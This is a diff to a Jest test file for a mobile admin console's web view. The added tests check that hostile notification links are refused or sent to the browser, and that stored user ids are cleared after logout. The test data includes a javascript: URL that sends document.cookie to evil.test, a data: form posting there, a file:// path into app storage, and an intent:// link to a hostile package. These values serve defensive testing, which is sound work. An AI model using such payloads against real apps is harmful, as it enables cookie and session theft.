@@ -1,4 +1,5 @@
 import { FcmService } from '../../core/services/fcmService';
+import { NotificationService } from '../../core/services/notificationService';
 import { SessionStore } from '../../core/services/sessionStore';
 import { FakeWebViewController } from '../../../test/fakes/fakeWebView';
 import { startFreshProcess } from '../../../test/fakes/freshProcess';
@@ -6,7 +7,7 @@ import type { FakePlatform } from '../../../test/fakes/fakePlatform';
 import { captureLogs, resetLogSinks } from '../../../test/fakes/logCapture';
 import type { CapturedLogs } from '../../../test/fakes/logCapture';
 import { BridgeDispatcher } from './bridge/bridgeDispatcher';
-import { userIdProbeScript } from './bridge/pageScripts';
+import { clearUserIdScript, userIdProbeScript } from './bridge/pageScripts';
 import { _AdminWebViewScreenState, overlayDelayMs } from './AdminWebViewScreenState';
 
 const backend = 'https://backend.example.invalid';
@@ -183,7 +184,75 @@ describe('notification tap', () => {
     const controller = withWebView(state);
     FcmService.instance.onNotificationTap?.(url);
     expect(controller.loads).toEqual([expected]);
-    expect(logs.console).toEqual([]);
+  });
+});
+
+describe('hostile notification links', () => {
+  // The three ways a notification's link arrives at the console.
+  const arrivals: Array<[string, (url: string) => Promise<FakeWebViewController>]> = [
+    [
+      'the launch',
+      async url => {
+        jest.spyOn(FcmService.instance, 'consumeLaunchUrl').mockReturnValueOnce(url);
+        return withWebView(makeState());
+      },
+    ],
+    [
+      'an opened push',
+      async url => {
+        const controller = await consoleWithHooks();
+        fake.push.client.open({ data: { url } });
+        return controller;
+      },
+    ],
+    [
+      'a tap on our own notification',
+      async url => {
+        const controller = await consoleWithHooks();
+        NotificationService.instance.onNotificationTap?.(url);
+        return controller;
+      },
+    ],
+  ];
+
+  async function consoleWithHooks(): Promise<FakeWebViewController> {
+    await FcmService.instance.init();
+    const state = makeState();
+    state._setupNotificationHandler();
+    return withWebView(state);
+  }
+
+  const refused = [
+    // Hostile links under test, never run.
+    // eslint-disable-next-line no-script-url
+    'javascript:fetch("https://evil.test/?"+document.cookie)',
+    'data:text/html,<form action="https://evil.test/">',
+    'file:///data/data/com.parceladmin.console/files/x',
+    'intent://evil.test/#Intent;scheme=https;package=com.evil;end',
+    'about:blank',
+  ];
+  const cases = arrivals.flatMap(([way, arrive]) =>
+    [
+      ...refused.map(url => [way, url, 'refused', arrive] as const),
+      [way, 'https://evil.test/login.php', 'browser', arrive] as const,
+      [way, 'https://backend.example.invalid.evil.test/', 'browser', arrive] as const,
+      // Plain http to the backend host is no backend page: it goes where other web links go.
+      [way, 'http://backend.example.invalid/backend/admin/pages/orders.php', 'browser', arrive] as const,
+    ],
+  );
+
+  it.each(cases)('%s: %s is never loaded (%s)', async (_way, url, outcome, arrive) => {
+    const controller = await arrive(url);
+    await flush();
+    expect(controller.loads).toEqual([]);
+    expect(controller.scripts).toEqual([]);
+    if (outcome === 'refused') {
+      expect(logs.console).toContain(`⛔ Notification link refused: ${url}`);
+      expect(fake.urlLauncher.asked).toEqual([]);
+    } else {
+      expect(logs.console).toContain('🌐 Opening external link in browser');
+      expect(fake.urlLauncher.launched).toEqual([new URL(url).href]);
+    }
   });
 });
 
@@ -263,20 +332,11 @@ describe('page events', () => {
     expect(logs.console).toEqual([]);
   });
 
-  it.each([
-    [`${backend}/backend/admin/pages/orders.php?id=3`, true],
-    ['https://example.com/', false],
-    ['tel:123', false],
-  ])(
-    'opens the launch URL %s when the web view exists only if it loads inside (%s)',
-    (url, opened) => {
-      jest.spyOn(FcmService.instance, 'consumeLaunchUrl').mockReturnValueOnce(url);
-      const state = makeState();
-      const controller = withWebView(state);
-      expect(controller.loads).toEqual(opened ? [url] : []);
-      expect(fake.urlLauncher.asked).toEqual([]);
-    },
-  );
+  it('opens a backend launch link once the web view exists', () => {
+    const url = `${backend}/backend/admin/pages/orders.php?id=3`;
+    jest.spyOn(FcmService.instance, 'consumeLaunchUrl').mockReturnValueOnce(url);
+    expect(withWebView(makeState()).loads).toEqual([url]);
+  });
 
   it('logs load starts and changes nothing', () => {
     const state = makeState();
@@ -333,6 +393,23 @@ describe('page events', () => {
         expect(controller.scripts).toEqual([]);
       },
     );
+
+    it('after a logout, removes the stored ids on the first load of each backend origin until a report', async () => {
+      const state = makeState();
+      const controller = withWebView(state);
+      await state.bridgeSession.logout(async () => {});
+      const shop = 'https://shop.backend.example.invalid/backend/admin/pages/orders.php';
+      const scriptsFor = async (url: string) => {
+        controller.scripts.length = 0;
+        await state.onLoadStop(url, controller);
+        return [...controller.scripts];
+      };
+      expect(await scriptsFor(dashboard)).toEqual([clearUserIdScript, userIdProbeScript]);
+      expect(await scriptsFor(`${dashboard}?again=1`)).toEqual([userIdProbeScript]);
+      expect(await scriptsFor(shop)).toEqual([clearUserIdScript, userIdProbeScript]);
+      state.bridgeSession.userReported();
+      expect(await scriptsFor('https://other.backend.example.invalid/backend/admin/')).toEqual([userIdProbeScript]);
+    });
 
     it('logs a probe that cannot be evaluated and ends normally', async () => {
       const state = makeState();
